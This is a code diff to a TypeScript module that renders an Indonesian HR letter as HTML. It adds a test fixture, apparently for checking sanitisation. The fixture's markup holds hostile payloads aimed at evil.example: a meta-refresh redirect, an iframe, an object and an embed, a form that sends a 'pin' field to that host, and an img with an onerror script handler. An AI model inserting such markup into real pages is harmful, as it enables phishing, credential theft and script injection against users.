@@ -78,8 +78,22 @@ export function letterHtml(idSurat: string): string {
     '<p>Dengan hormat,</p>',
     '<p>Bersama ini kami sampaikan hal tersebut di atas untuk dapat ditindaklanjuti.</p>',
     '<p>Hormat kami,<br />Divisi Human Capital</p>',
+    idSurat === HOSTILE_LETTER ? HOSTILE_PARTS : '',
     '</div>',
   ].join('');
 }
+
+/** A letter whose mark-up tries to load, run, send and navigate by itself. */
+export const HOSTILE_LETTER = 'SM-HOSTILE';
+const HOSTILE_PARTS = [
+  '<meta http-equiv="refresh" content="1;url=https://evil.example/refresh">',
+  '<iframe src="https://evil.example/frame"></iframe>',
+  '<object data="https://evil.example/object.swf"></object>',
+  '<embed src="https://evil.example/embed.pdf">',
+  '<form action="https://evil.example/form"><input name="pin"></form>',
+  '<img src="http://evil.example/clear.png" onerror="document.title=1">',
+  '<a href="http://evil.example/clear">Tautan http</a>',
+  '<a href="https://velka.co.id/surat">Tautan https</a>',
+].join('');
 
 export const LETTER_NOT_FOUND = 'Surat tidak ditemukan';
